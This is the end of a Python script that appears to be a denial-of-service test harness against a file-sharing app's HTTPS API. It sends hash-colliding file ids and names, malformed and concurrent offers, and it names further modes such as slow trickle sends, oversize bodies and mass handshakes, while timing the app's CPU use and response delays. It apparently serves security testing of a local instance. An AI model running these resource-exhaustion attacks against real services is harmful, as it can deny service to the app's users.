        while time.monotonic() < deadline:
            started = time.monotonic()
            try:
                if conn is None:
                    conn = http.client.HTTPSConnection(args.host, args.port,
                                                       context=tls_context(), timeout=300)
                conn.request("GET", "/api/skiffline/v2/info")
                conn.getresponse().read()
            except (OSError, ssl.SSLError, http.client.HTTPException):
                conn = None
            out.write(f"{started} {time.monotonic()}\n")
            out.flush()
            time.sleep(0.002)


def offer_body(ids, names, size):
    files = {}
    for file_id, name in zip(ids, names):
        files[file_id] = {"id": file_id, "fileName": name, "size": size, "fileType": "text/plain"}
    return json.dumps({"info": {"alias": "collide", "fingerprint": os.urandom(8).hex()},
                       "files": files}).encode()


def timed_offers(args, probe, bodies):
    """Sends the bodies side by side, each on its own connection: (statuses, answers, seconds
    until the last answer, app CPU seconds, longest info wait meanwhile)."""
    cpu, started = app_cpu_seconds(args.pid), time.monotonic()
    with concurrent.futures.ThreadPoolExecutor(len(bodies)) as pool:
        outcomes = list(pool.map(lambda body: exchange(args, "", "POST", PREPARE, body, 300),
                                 bodies))
    ended = time.monotonic()
    return ([status for status, _ in outcomes], [answer for _, answer in outcomes], ended - started,
            app_cpu_seconds(args.pid) - cpu, probe.longest_within(started, ended))


def upload_all(args, session_id, tokens, order):
    """Uploads the files of order (ids), empty, on one kept-alive connection: (uploads that got
    200, seconds, app CPU seconds)."""
    conn = http.client.HTTPSConnection(args.host, args.port, context=tls_context(), timeout=60)
    ok, cpu, started = 0, app_cpu_seconds(args.pid), time.monotonic()
    for file_id in order:
        query = urllib.parse.urlencode({"sessionId": session_id, "fileId": file_id,
                                        "token": tokens[file_id]})
        conn.request("POST", f"/api/skiffline/v2/upload?{query}", b"",
                     {"Content-Length": "0"})
        answer = conn.getresponse()
        answer.read()
        ok += answer.status == 200
    seconds = time.monotonic() - started
    conn.close()
    return ok, seconds, app_cpu_seconds(args.pid) - cpu


def cancel(args, session_id):
    exchange(args, "", "POST", f"/api/skiffline/v2/cancel?sessionId={session_id}", b"")


def collide_offers(args, probe, colliding):
    """The offers of --count files, with random and with colliding ids."""
    count = args.count
    random_ids = [os.urandom(8).hex() for _ in range(count)]
    names = [f"f{i}.txt" for i in range(count)]
    for label, ids in (("random ids", random_ids), ("colliding ids", colliding[:count])):
        body = offer_body(ids, names, 0)
        broken = body[:-1] + b"]"  # the last byte wrong: refused once all was read
        statuses, _, seconds, cpu, wait = timed_offers(args, probe, [broken])
        print(f"{label}: an offer of {count} files with its last byte wrong: {statuses[0]} after "
              f"{seconds:.3f} s (app CPU {cpu:.2f} s); longest info wait {wait * 1000:.1f} ms",
              flush=True)
        statuses, _, seconds, cpu, wait = timed_offers(args, probe, [broken] * 3)
        print(f"{label}: three of them at once: {statuses} after {seconds:.3f} s (app CPU "
              f"{cpu:.2f} s); longest info wait {wait * 1000:.1f} ms", flush=True)
        statuses, answers, seconds, cpu, wait = timed_offers(args, probe, [body])
        print(f"{label}: the offer: {statuses[0]} after {seconds:.3f} s (app CPU {cpu:.2f} s); "
              f"longest info wait {wait * 1000:.1f} ms", flush=True)
        if statuses[0] != 200:
            continue
        answer = json.loads(answers[0])
        # Spread over the session: in one run of cells, a late id is found past all earlier ones.
        order = [ids[i * count // args.uploads] for i in range(args.uploads)]
        ok, seconds, cpu = upload_all(args, answer["sessionId"], answer["files"], order)
        print(f"{label}: {ok} of {len(order)} uploads into that session: "
              f"{seconds / len(order) * 1000:.3f} ms each, app CPU "
              f"{cpu / len(order) * 1000:.3f} ms each", flush=True)
        cancel(args, answer["sessionId"])


def collide_names(args, probe, colliding_names):
    """Sessions of each of --names names twice: the second of each makes a counter."""
    count = args.names
    random_names = [os.urandom(8).hex() for _ in range(count)]
    for label, names in (("random names", random_names),
                         ("colliding names", colliding_names[:count])):
        ids = [f"a{i}" for i in range(count)] + [f"b{i}" for i in range(count)]
        statuses, answers, _, _, _ = timed_offers(args, probe, [offer_body(ids, names * 2, 0)])
        if statuses[0] != 200:
            print(f"{label}: the session was refused: {statuses[0]}", flush=True)
            continue
        answer = json.loads(answers[0])
        first_ok, _, _ = upload_all(args, answer["sessionId"], answer["files"], ids[:count])
        ok, seconds, cpu = upload_all(args, answer["sessionId"], answer["files"], ids[count:])
        print(f"{label}: {count} names saved a second time ({first_ok} + {ok} of {2 * count} "
              f"uploads got 200): {seconds / count * 1000:.3f} ms each, app CPU "
              f"{cpu / count * 1000:.3f} ms each", flush=True)
        cancel(args, answer["sessionId"])


def collide(args):
    with open(args.texts) as texts:
        colliding = json.load(texts)
    with open(args.names_file) as texts:
        colliding_names = json.load(texts)
    probe = InfoProbe(args)
    try:
        time.sleep(0.5)
        collide_offers(args, probe, colliding)
        collide_names(args, probe, colliding_names)
    finally:
        probe.stop()
    waits = sorted(done - began for began, done in probe.calls)
    median = waits[len(waits) // 2] * 1000 if waits else 0.0
    print(f"collide: done, {len(waits)} info calls made, the median in {median:.1f} ms",
          flush=True)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("what", choices=["stream", "hold", "datagrams", "idle", "big-alias",
                                         "trickle", "oversize", "ghosts", "cuts", "handshakes",
                                         "victim", "half-offers", "collide",
                                         "info-probe"])
    parser.add_argument("--host", required=True)
    parser.add_argument("--port", type=int, default=53317)
    parser.add_argument("--pid", type=int, default=0, help="the app, for the memory cap")
    parser.add_argument("--cap-mib", type=int, default=4096)
    parser.add_argument("--seconds", type=float, default=8)
    parser.add_argument("--shape", choices=sorted(STREAM_SHAPES), default="size")
    parser.add_argument("--method", default="POST")
    parser.add_argument("--target", default="/api/skiffline/v2/register")
    parser.add_argument("--count", type=int, default=200)
    parser.add_argument("--length", type=int, default=16 * 1024 * 1024)
    parser.add_argument("--hold", type=float, default=10)
    parser.add_argument("--targets", default="")
    parser.add_argument("--alias-length", type=int, default=0)
    parser.add_argument("--sources", default="")
    parser.add_argument("--alias-bytes", type=int, default=1024 * 1024)
    parser.add_argument("--every", type=float, default=50, help="trickle: seconds between sends")
    parser.add_argument("--bytes", type=int, default=1100, help="trickle: bytes per send")
    parser.add_argument("--retry", type=float, default=5, help="trickle: seconds between asks")
    parser.add_argument("--announce-port", type=int, default=0,
                        help="datagrams: the port announced (default --port)")
    parser.add_argument("--protocol", default="https", help="datagrams: the protocol announced")
    parser.add_argument("--listen", default="", help="victim: address:port,... to count calls to")
    parser.add_argument("--files", type=int, default=100000, help="half-offers: files an offer")
    parser.add_argument("--texts", default="", help="collide: the colliding ids (a JSON array)")
    parser.add_argument("--names-file", default="", help="collide: the colliding names")
    parser.add_argument("--uploads", type=int, default=2000, help="collide: uploads timed")
    parser.add_argument("--names", type=int, default=20000, help="collide: names sent twice")
    parser.add_argument("--out", default="", help="info-probe: where its calls go")
    args = parser.parse_args()
    {"stream": stream, "hold": hold, "datagrams": datagrams, "idle": idle,
     "big-alias": big_alias, "trickle": trickle, "oversize": oversize, "ghosts": ghosts,
     "cuts": cuts, "handshakes": handshakes, "victim": victim,
     "half-offers": half_offers, "collide": collide, "info-probe": info_probe}[args.what](args)
    return 0


if __name__ == "__main__":
    sys.exit(main())
